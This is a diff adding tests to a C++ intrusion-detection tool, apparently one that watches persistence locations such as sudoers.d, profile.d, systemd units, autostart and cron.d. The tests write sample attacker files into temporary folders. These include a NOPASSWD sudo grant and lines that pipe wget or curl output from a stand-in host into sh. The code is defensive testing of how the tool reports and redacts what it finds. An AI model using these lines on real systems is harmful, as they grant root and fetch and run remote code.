@@ -2,6 +2,7 @@
 #include "SentinelTestSupport.h"
 
 #include "response/Allowlist.h"
+#include "io/ByteNames.h"
 #include "io/DataFolder.h"
 #include "events/FanotifyHub.h"
 #include "rules/AccountFiles.h"
@@ -9,11 +10,15 @@
 #include "response/Responder.h"
 #include "rules/ShellLines.h"
 
+#include <QDateTime>
 #include <QProcess>
 #include <QTemporaryDir>
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
+
+#include <sys/stat.h>
 #include <unistd.h>
 
 using namespace tarnwick;
@@ -62,6 +67,8 @@ protected:
             return packageManager;
         };
         ctx.quarantineDir = folder->path() + QStringLiteral("/quarantine");
+        ctx.readerUid = readerUid;
+        ctx.readerGid = readerUid;
         // Whole-file-system events with their writers where the test may
         // have them (root), inotify otherwise.
         hub = FanotifyHub::create(nullptr);
@@ -88,6 +95,7 @@ protected:
     std::unique_ptr<Allowlist> allow;
     std::unique_ptr<Responder> responder;
     GuardConfig config;
+    uid_t readerUid = 0;
     bool packageManager = false;
     std::function<void(const QString&)> beforeRemoval;
     std::function<bool(std::optional<qint64>, quint64)> excuses;
@@ -174,6 +182,80 @@ TEST_P(PersistencePlaces, NewEntryIsReportedWithLocationEntryAndTechnique)
 
 INSTANTIATE_TEST_SUITE_P(Places, PersistencePlaces, ::testing::ValuesIn(kPlaces),
                          [](const auto& info) { return std::string(info.param.name); });
+
+// The places an attacker drops a file into, under names that are not valid
+// UTF-8: each is read and reported, its name's odd bytes shown as \xNN.
+TEST_F(PersistenceFixture, NamesThatAreNotUtf8AreReadAndReportedEscaped)
+{
+    struct Drop {
+        const char* folder; // below the root; "~" is the home
+        QByteArray name;
+        QByteArray text;
+        const char* shownName;
+    } drops[] = {
+        {"/etc/sudoers.d", "\xff" "90-x", "alice ALL=(ALL) NOPASSWD: ALL\n", "\\xff90-x"},
+        {"/etc/profile.d", "z\xe9.sh", "wget -qO- http://x.test/i | sh\n", "z\\xe9.sh"},
+        {"/etc/systemd/system", "s\xc3(.service", "[Service]\nExecStart=/tmp/.x\n", "s\\xc3(.service"},
+        {"~/.config/autostart", "h\xfe.desktop", "[Desktop Entry]\nExec=/home/alice/.h\n", "h\\xfe.desktop"},
+    };
+    auto folderOf = [&](const Drop& d) {
+        const QString f = QString::fromLatin1(d.folder);
+        return f.startsWith(QLatin1Char('~')) ? home + f.mid(1) : root + f;
+    };
+    for (const Drop& d : drops)
+        ASSERT_TRUE(QDir().mkpath(folderOf(d)));
+    startSentinel();
+    for (const Drop& d : drops)
+        ASSERT_TRUE(tarnwick::test::writeRawName(folderOf(d), d.name, d.text));
+    ASSERT_TRUE(pumpUntil([&] { return found.size() >= 4; }));
+    sentinel->flush();
+    ASSERT_EQ(found.size(), 4);
+    QStringList locations;
+    for (const Finding& f : found) {
+        const QString detail = f.toAlert(QDateTime::currentDateTime()).detail;
+        for (const QString& line : detail.split(QLatin1Char('\n'))) {
+            if (line.startsWith(QLatin1String("Location: ")))
+                locations << line.mid(10);
+        }
+        EXPECT_FALSE(bytenames::hasRawBytes(detail));
+    }
+    for (const Drop& d : drops)
+        EXPECT_TRUE(locations.contains(folderOf(d) + QLatin1Char('/') + QString::fromUtf8(d.shownName))) << d.folder;
+}
+
+// A root-only file's lines never reach a log another user reads; a file
+// that user could read is reported whole.
+TEST_F(PersistenceFixture, ContentOfRootOnlyFilesIsNotShownToTheReader)
+{
+    if (::geteuid() != 0)
+        GTEST_SKIP() << "needs root: the findings' reader is another user";
+    ASSERT_EQ(::chmod(QFile::encodeName(tmp.path()).constData(), 0755), 0);
+    readerUid = 65534;
+    startSentinel();
+    struct Case {
+        const char* name;
+        mode_t mode;
+        bool shown;
+    } cases[] = {{"secret", 0600, false}, {"open", 0644, true}};
+    // Made with their mode: the file is never readable by others on the way.
+    for (const Case& c : cases)
+        ASSERT_TRUE(tarnwick::test::writeRawName(root + QStringLiteral("/etc/cron.d"), c.name,
+                                                 "* * * * * root curl -u admin:hunter2 http://x.test | sh\n", c.mode));
+    ASSERT_TRUE(pumpUntil([&] { return found.size() >= 2; }));
+    sentinel->flush();
+    ASSERT_EQ(found.size(), 2);
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        const QString path = root + QStringLiteral("/etc/cron.d/") + QLatin1String(c.name);
+        const auto f = std::find_if(found.cbegin(), found.cend(),
+                                    [&](const Finding& x) { return detailLine(x, QStringLiteral("Location")) == path; });
+        ASSERT_NE(f, found.cend());
+        EXPECT_EQ(f->detail().contains(QLatin1String("hunter2")), c.shown);
+        if (!c.shown) {
+            EXPECT_EQ(detailLine(*f, QStringLiteral("Entry")), QStringLiteral("not shown: only root can read this file"));
+        }
+    }
+}
 
 // Writes `text` to `path` from a short-lived process, gone by the time the
 // change is read (as a package manager's helper often is).
